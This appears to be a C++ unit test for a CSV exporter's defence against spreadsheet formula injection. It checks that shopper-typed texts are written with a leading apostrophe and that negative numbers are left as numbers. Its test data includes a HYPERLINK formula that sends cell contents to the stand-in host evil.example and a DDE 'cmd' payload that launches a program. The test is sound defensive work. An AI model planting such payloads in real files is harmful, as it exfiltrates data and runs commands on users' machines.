// Order texts a shopper typed that a spreadsheet would run as formulas are
// exported to CSV as texts; numbers and amounts, negative ones too, stay
// numbers. Read back by Python's csv.
#include <filesystem>
#include <string>

#include <QJsonArray>
#include <QJsonDocument>
#include <gtest/gtest.h>

#include "OracleSupport.h"
#include "TestTempDir.h"
#include "exchange/ExchangeTestSupport.h"
#include "app/ExportWriters.h"

namespace kestrix {
namespace {

namespace fs = std::filesystem;
using qlb::testing::kPython;
using qlb::testing::RunCommand;
using qlb::testing::WriteBytes;

// One text fills both halves of the cell, the typed value and the text shown, so the result is the
// same whichever half a writer uses.
TExportCell TextCell(const QString& text) { return {text, text}; }

TEST(ExportCsvFormulaTest, TextsThatWouldRunAsFormulasAreWrittenAsTexts) {
  const QString formulas[] = {
      "=HYPERLINK(\"http://evil.example/?\"&A1,\"Track\")",
      "+1+cmd|' /C calc'!A0",
      "@SUM(A1:A9)",
      "-2+3",
      "\t=1+1",
      "\r=1+1",
  };
  TExportTable table;
  table.Columns = {{"Name", qlb::data::ftString, 80},
                   {"Qty", qlb::data::ftInteger, 0},
                   {"Total", qlb::data::ftCurrency, 0},
                   {"Rate", qlb::data::ftFloat, 0}};
  // The negative numbers share a row with the formulas, so a rule that marks anything starting
  // with a minus sign would spoil these columns and show up here.
  for (const QString& text : formulas)
    table.Rows.push_back({TextCell(text), {qlonglong{-3}, "-3"}, {-98.5, "-98.5"}, {-0.25, "-0.25"}});
  // Plain texts keep their first character.
  table.Rows.push_back({TextCell("Smith, John"), {qlonglong{2}, "2"}, {1.0, "1"}, {0.5, "0.5"}});
  // A text that already starts with an apostrophe must come back with that one apostrophe, not
  // two. The empty cells stand for fields without a value.
  table.Rows.push_back({TextCell("'quoted"), {}, {}, {}});

  qlb::testing::TempDir dir;
  const fs::path file = fs::path(dir.File("orders.csv"));
  WriteExport(TExportKind::Csv, file, table);

  const std::string script = dir.File("reader.py");
  WriteBytes(script,
             "import csv, json, sys\n"
             "with open(sys.argv[1], newline='', encoding='utf-8-sig') as f:\n"
             "    print(json.dumps(list(csv.reader(f))))\n");
  int status = 0;
  const std::string output = RunCommand(std::string(kPython) + " " + script + " '" + file.string() + "'", status);
  ASSERT_EQ(status, 0) << output;
  const QJsonArray rows = QJsonDocument::fromJson(QByteArray::fromStdString(output)).array();
  // Six formulas, the header and the two plain rows make 9 records. The line breaks of "\t=1+1"
  // and "\r=1+1" stay inside quotes and must not split a record.
  ASSERT_EQ(rows.size(), static_cast<qsizetype>(std::size(formulas)) + 3) << output;
  for (size_t n = 0; n < std::size(formulas); ++n) {
    const QJsonArray row = rows[static_cast<qsizetype>(n) + 1].toArray();
    SCOPED_TRACE(formulas[n].toStdString());
    // The mark is an apostrophe in front of the unchanged text: "-2+3" is read back as "'-2+3".
    EXPECT_EQ(row[0].toString(), "'" + formulas[n]);
    EXPECT_EQ(row[1].toString(), "-3");
    // The two decimals come from the typed value, since the shown text is "-98.5".
    EXPECT_EQ(row[2].toString(), "-98.50");
    EXPECT_EQ(row[3].toString(), "-0.25");
  }
  EXPECT_EQ(rows[static_cast<qsizetype>(std::size(formulas)) + 1].toArray()[0].toString(), "Smith, John");
  EXPECT_EQ(rows[static_cast<qsizetype>(std::size(formulas)) + 2].toArray()[0].toString(), "'quoted");
  // No field of the file starts with a formula's first character.
  for (const QJsonValue& row : rows)
    for (const QJsonValue& field : row.toArray()) {
      // The minus sign is missing from the set below because the number columns rightly start with
      // it.
      const QString text = field.toString();
      EXPECT_FALSE(!text.isEmpty() && QString("=+@\t\r").contains(text[0])) << text.toStdString();
    }
}

}  // namespace
}  // namespace kestrix
